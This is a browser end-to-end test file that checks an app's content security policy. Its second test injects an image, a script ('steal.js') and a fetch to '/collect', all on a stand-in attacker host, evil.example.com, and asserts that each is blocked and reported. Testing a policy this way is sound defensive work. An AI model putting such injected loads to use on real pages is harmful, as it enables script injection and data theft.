/*
 * Drives the app in a browser to check its content security policy from two sides: ordinary
 * screens are walked through, and loads from another host must be refused. Before each test a
 * listener is planted in the page that gathers violation events in an array on the window. The
 * tests read that array back through page.evaluate, because it lives in the browser and not in the
 * test process.
 */
import { appInitScript, expect, expectPageErrors, resetApi, shot, test, type Page } from './support';
import { agreedDevice } from './support_shell';
import { pagePaths, shownUrl } from './support_app';

const seedToken = 'seed-token-10001';

/** Every violation the app's window reports, kept for the test to read. */
async function recordViolations(page: Page): Promise<void> {
  // This function runs inside the browser and cannot reach the test's own variables, which is why
  // the array hangs on window. It is registered before any navigation, so the listener can hear
  // violations from the start of a load.
  await appInitScript(page, () => {
    const seen: string[] = [];
    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) => {
      // A handler attribute read by the rich-text sanitiser's inert parser, which drops it; nothing ran.
      if (e.effectiveDirective === 'script-src-attr') return;
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`);
    });
  });
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations);

test.beforeEach(async ({ page }) => {
  await resetApi(page);
  await recordViolations(page);
});

test('the app runs under its policy: the tabs, the login page and a maker page break none of it', async ({ page }) => {
  const policy = await page.request.get('/');
  // The header is checked apart from the meta tag below because browsers ignore frame-ancestors in
  // a meta tag.
  expect(policy.headers()['content-security-policy']).toContain("frame-ancestors 'none'");

  await agreedDevice(page, { token: seedToken });
  await page.goto('/');
  await expect(page).toHaveURL(shownUrl(pagePaths.home));
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).toContain("object-src 'none'");
  // 首页 comes last because the app opens on it: clicked first, it would pass without any switch.
  for (const tab of ['地图', '社区', '我的', '首页']) {
    await page.getByRole('tab', { name: new RegExp(tab) }).click();
    await expect(page.getByRole('tab', { name: new RegExp(tab) })).toHaveAttribute('aria-selected', 'true');
  }
  await page.goto('/e2e/harness/index.html?page=webview_open');
  await page.getByRole('button', { name: '用户协议' }).click();
  await expect(page.frameLocator('iframe.web-view-frame').getByText('欢迎使用Vesmoor', { exact: false })).toBeVisible();
  await shot(page, 'csp-webview');
  expect(await violations(page)).toEqual([]);
});

test('a script, a picture or a connection to another host is refused and reported', async ({ page }) => {
  expectPageErrors(page, 'Content Security Policy');
  await agreedDevice(page);
  await page.goto('/');
  await expect(page).toHaveURL(shownUrl(pagePaths.home));
  // The picture and the script load by themselves after being appended, so their reports can
  // arrive after this call returns and in no fixed order. That is why the reading below polls and
  // sorts.
  await page.evaluate(async () => {
    const img = document.createElement('img');
    img.src = 'https://evil.example.com/pixel.png';
    document.body.append(img);
    const script = document.createElement('script');
    script.src = 'https://evil.example.com/steal.js';
    document.body.append(script);
    // A refused fetch rejects; uncaught, it would fail the evaluate before the reports are read.
    await fetch('https://evil.example.com/collect').catch(() => null);
  });
  // The header and the meta tag each report it.
  await expect
    .poll(async () => [...new Set(await violations(page))].sort())
    .toEqual([
      'connect-src https://evil.example.com/collect',
      'img-src https://evil.example.com/pixel.png',
      'script-src-elem https://evil.example.com/steal.js',
    ]);
});
